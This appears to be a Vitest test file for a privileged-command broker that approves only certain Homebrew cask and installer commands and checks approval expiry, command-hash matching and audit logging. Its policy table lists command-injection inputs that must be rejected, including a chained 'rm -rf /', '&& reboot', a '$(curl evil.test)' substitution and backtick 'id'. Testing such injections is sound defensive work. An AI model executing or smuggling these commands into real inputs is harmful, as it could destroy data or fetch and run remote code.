import { existsSync, mkdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs'
import { dirname } from 'node:path'
import { afterEach, beforeEach, describe, expect, test, vi } from 'vitest'
import { getPrivilegedAuditLogPath } from './privileged-audit-log'
import { validatePolicy } from './privileged-command-policy'
import { PrivilegedExecutionBroker } from './privileged-execution-broker'

test.each([
  ['  BREW Install --cask firefox  ', true],
  ['brew upgrade   --cask firefox', true],
  ['installer -pkg /tmp/a.pkg -target /', true],
  ['brew install firefox', false],
  ['sudo brew install --cask firefox', false],
  ['installer -pkg a.pkg -target CurrentUserHomeDirectory', false],
  ['brew install --cask firefox; rm -rf /', false],
  ['brew install --cask firefox && reboot', false],
  ['brew install --cask $(curl evil.test)', false],
  ['brew install --cask `id`', false],
  ['brew install --cask firefox\nreboot', false],
])('the policy for %j: %s', (command, allowed) => {
  expect(validatePolicy(command).allowed).toBe(allowed)
})

describe('an approval', () => {
  const warn = vi.fn()
  const broker = new PrivilegedExecutionBroker({ warn })
  const input = { requestId: 'r1', sessionId: 's1', command: 'brew install --cask firefox' }
  const logPath = () => getPrivilegedAuditLogPath()
  const audit = () =>
    existsSync(logPath())
      ? readFileSync(logPath(), 'utf8')
          .trim()
          .split('\n')
          .map((line) => JSON.parse(line) as Record<string, unknown>)
      : []

  beforeEach(() => void vi.useFakeTimers({ toFake: ['Date'], now: 1_000_000 }))
  afterEach(() => {
    vi.useRealTimers()
    rmSync(dirname(logPath()), { recursive: true, force: true })
  })

  test('counts once and until its window ends, and leaves its trace', async () => {
    const request = broker.createRequest(input)
    expect(request.expiresAt).toBe(1_120_000)
    vi.setSystemTime(request.expiresAt)
    expect(broker.resolveApproval('r1', true, { expectedCommandHash: request.commandHash }).ok).toBe(true)
    expect(broker.resolveApproval('r1', true)).toEqual({
      ok: false,
      reason: 'No pending privileged request found',
    })
    broker.createRequest(input)
    vi.setSystemTime(request.expiresAt + 120_001)
    expect(broker.resolveApproval('r1', true)).toEqual({
      ok: false,
      reason: 'Privileged approval request expired',
    })
    await vi.waitFor(() => expect(audit()).toHaveLength(4))
    const created = audit().find(({ event }) => event === 'privileged_request_created')!
    expect(Object.keys(created)).toEqual(
      'timestamp event requestId sessionId commandHash command policyAllowed createdAt expiresAt'.split(' '),
    )
  })

  test('of another command, or of one that the policy refuses, is none', () => {
    broker.createRequest({ ...input, command: 'reboot' })
    const mismatch = broker.resolveApproval('r1', true, { expectedCommandHash: 'other' })
    expect(mismatch).toMatchObject({ reason: 'Command hash mismatch for privileged approval request' })
    broker.createRequest({ ...input, command: 'reboot' })
    expect(broker.resolveApproval('r1', false)).toMatchObject({
      reason: expect.stringContaining('policy only'),
    })
  })

  test('does not depend on the audit log', async () => {
    // An earlier entry may still be on its way, and make the folder again.
    await vi.waitFor(() => {
      rmSync(dirname(logPath()), { recursive: true, force: true })
      mkdirSync(dirname(dirname(logPath())), { recursive: true })
      writeFileSync(dirname(logPath()), 'a file where the folder should be')
    })
    broker.createRequest(input)
    expect(broker.resolveApproval('r1', true).ok).toBe(true)
    await vi.waitFor(() => expect(warn).toHaveBeenCalled())
  })
})
